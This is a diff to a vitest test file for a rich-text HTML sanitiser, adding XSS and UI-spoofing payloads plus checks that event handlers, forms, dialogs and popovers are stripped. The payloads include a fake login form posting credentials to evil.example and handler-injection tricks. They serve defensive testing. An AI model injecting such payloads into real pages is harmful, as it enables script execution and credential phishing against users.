@@ -1,6 +1,6 @@
 // @vitest-environment jsdom
 import { describe, expect, it } from 'vitest';
-import { richText } from './richtext';
+import { dropEventHandlers, richText } from './richtext';
 
 const XSS = [
   '<script>alert(1)</script>',
@@ -49,6 +49,15 @@ const XSS = [
   // no current engine runs a javascript: URL inside CSS, so the style may stay
   '<p style="background:url(javascript:alert(1))">estilo</p>',
   '<div data-x="1" onpointerdown=alert(1)>x</div>',
+  // markup that acts outside its box: links the outside-the-app rule misses, fake screens, top-layer popups
+  '<img src="x.png" usemap="#m"><map name="m"><area shape="rect" coords="0,0,999,999" href="https://evil.example/x"></map>',
+  '<form action="https://evil.example/login" method="post"><input name="u"><input type="password" name="p"><button>Entrar</button></form>',
+  '<label>Senha <input type="password"></label><textarea>x</textarea><select><option>1</option></select>',
+  '<fieldset><legend>Sessão expirada</legend><output>x</output></fieldset>',
+  '<dialog open><p>Sessão expirada</p></dialog>',
+  '<div popover id="p">Sessão expirada</div>',
+  '<p title="x"onclick=alert(1)>colado</p>',
+  '<p/onclick=alert(1)>barra</p>',
 ];
 
 const EXECUTABLE_TAGS = new Set([
@@ -66,6 +75,18 @@ const EXECUTABLE_TAGS = new Set([
   'applet',
   'template',
   'noscript',
+  'map',
+  'area',
+  'form',
+  'input',
+  'button',
+  'textarea',
+  'select',
+  'option',
+  'fieldset',
+  'label',
+  'output',
+  'dialog',
 ]);
 const URL_ATTRS = new Set([
   'href',
@@ -80,7 +101,7 @@ const URL_ATTRS = new Set([
 ]);
 const BAD_SCHEME = /^(javascript|vbscript|data):/i;
 
-/** What could run of a sanitised markup, as a list of findings (empty when nothing can). */
+/** What could run, or act outside its box, of a sanitised markup, as a list of findings (empty when nothing can). */
 function executable(html: string): string[] {
   const host = document.createElement('div');
   host.innerHTML = html;
@@ -90,7 +111,7 @@ function executable(html: string): string[] {
     if (EXECUTABLE_TAGS.has(tag)) found.push(`<${tag}>`);
     for (const attr of el.attributes) {
       const name = attr.name.toLowerCase();
-      if (name.startsWith('on')) found.push(`${tag}[${name}]`);
+      if (name.startsWith('on') || name.startsWith('popover')) found.push(`${tag}[${name}]`);
       // Browsers drop tabs, newlines and leading blanks before reading a URL's scheme.
       const url = attr.value.replace(/[\s\u0000-\u001f]/g, '');
       if (URL_ATTRS.has(name) && BAD_SCHEME.test(url)) found.push(`${tag}[${name}=${attr.value}]`);
@@ -132,5 +153,42 @@ describe('richText', () => {
     [12.5, '12.5'],
   ])('%j shows %j', (value, shown) => {
     expect(richText(value)).toBe(shown);
+  });
+});
+
+/** Every `on…` attribute the browser's parser makes of a markup. */
+function handlersParsed(markup: string): string[] {
+  const doc = new DOMParser().parseFromString(markup, 'text/html');
+  return [...doc.querySelectorAll('*')].flatMap((el) =>
+    [...el.attributes].filter((a) => a.name.startsWith('on')).map((a) => `${el.tagName}[${a.name}]`),
+  );
+}
+
+describe('dropEventHandlers', () => {
+  it.each(XSS)('leaves no handler for the parser in %s', (payload) => {
+    expect(handlersParsed(dropEventHandlers(payload))).toEqual([]);
+  });
+
+  it.each([
+    ['<p onclick="alert(1)">Capacidade</p>', '<p >Capacidade</p>'],
+    ['<p title="x"onclick=alert(1) class=a>x</p>', '<p title="x" class=a>x</p>'],
+    ['<img src=x ONERROR = "alert(1)" alt=y>', '<img src=x  alt=y>'],
+    ['<p onclick>x</p>', '<p >x</p>'],
+    ['<p/onclick=alert(1)/>', '<p/>'],
+    ["<a href='#'onmouseover='x'>a</a>", "<a href='#'>a</a>"],
+  ])('drops the handler of %s', (markup, shown) => {
+    expect(dropEventHandlers(markup)).toBe(shown);
+  });
+
+  it.each([
+    'Reunião online às 19h: clique on=aqui e <b>confirme</b>',
+    '<p title="a onclick=b" data-x=\'c onload=d\'>texto</p>',
+    '<!-- <p onclick=x> --><p>depois</p>',
+    '<style>p[onclick] { color: red }</style><p>estilo</p>',
+    '<textarea><p onclick=x></textarea>',
+    '1 < 2 e 3 > 2, <3',
+    '<p title="sem fim onclick=x',
+  ])('leaves text, values, comments and raw text of %s as they are', (markup) => {
+    expect(dropEventHandlers(markup)).toBe(markup);
   });
 });
